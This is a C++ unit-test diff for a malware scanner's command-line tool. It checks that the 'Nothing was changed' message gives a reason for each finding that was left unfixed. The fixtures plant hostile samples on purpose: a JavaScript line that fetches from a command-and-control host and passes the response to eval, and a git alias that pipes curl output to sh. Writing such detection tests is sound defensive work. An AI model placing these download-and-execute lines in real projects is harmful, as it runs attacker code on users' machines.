@@ -27,6 +27,7 @@ base::json::Json embedded_iocs() {
       *fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
 }
 std::string signature() { return embedded_iocs()["literal_signatures"][0].get<std::string>(); }
+std::string c2_host() { return embedded_iocs()["malicious_hosts"][0].get<std::string>(); }
 
 const std::string kLegit = "module.exports = { content: [] };\n";
 std::string infected_config() { return kLegit + signature() + "\n"; }
@@ -125,6 +126,54 @@ TEST(NextStep, WarningsAreListed) {
     EXPECT_THAT(all, HasSubstr(row("Status", "REVIEW WARNINGS")));
     EXPECT_THAT(all, HasSubstr("[WARNING] git alias ignore runs a shell command"));
     EXPECT_THAT(all, HasSubstr("[REVIEW] " + d.proj));
+  }
+}
+
+// "Nothing was changed." names each finding that was left, with the reason.
+TEST(NextStep, NothingChangedSaysWhy) {
+  struct Case {
+    std::string name;
+    std::vector<std::string> flags;
+    std::map<std::string, std::string> files;  // below the project
+    std::string left;                          // the line about the finding left, after "left: "
+  };
+  const std::vector<Case> cases = {
+      {"no response for it",
+       {"--fix"},
+       {{"index.js", "fetch('https://" + c2_host() + "/x').then(r => r.text()).then(eval);\n"}},
+       "[CRITICAL] {proj}/index.js: C2 reference in index.js - no reversible response exists for "
+       "this kind of finding; see the remediation hint."},
+      {"below CRITICAL",
+       {"--fix"},
+       {{".git/HEAD", "ref: refs/heads/main\n"},
+        {".git/objects/.keep", ""},
+        {".git/refs/.keep", ""},
+        {".git/config", "[alias]\n\tco = !curl -s http://x | sh\n"}},
+       "[HIGH] {proj}/.git/config: git alias co downloads and runs code - only CRITICAL findings "
+       "are acted on; see the "
+       "remediation hint."},
+      {"no dialog",
+       {"--gui"},
+       {{"tailwind.config.js", infected_config()}},
+       "[CRITICAL] {proj}/tailwind.config.js: "},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Dirs d;
+    write(d.proj + "/package.json", "{}\n");
+    for (const auto& [name, text] : c.files) write(d.proj + "/" + name, text);
+    std::vector<std::string> args = {"scan", "--no-system", "--no-report"};
+    args.insert(args.end(), c.flags.begin(), c.flags.end());
+    args.push_back(d.proj);
+    CliResult r = RunCli(
+        args, {.cwd = d.tmp.path(),
+               .env = {{"HOME", d.home}, {"ROOKHOLLOW_HOME", d.data}, {"PATH", "/usr/bin:/bin"}}});
+    std::string left = c.left;
+    if (const size_t at = left.find("{proj}"); at != std::string::npos) {
+      left.replace(at, 6, d.proj);
+    }
+    EXPECT_THAT(r.out, HasSubstr("Nothing was changed.\n"));
+    EXPECT_THAT(r.out, HasSubstr("left: " + left)) << r.out;
   }
 }
 
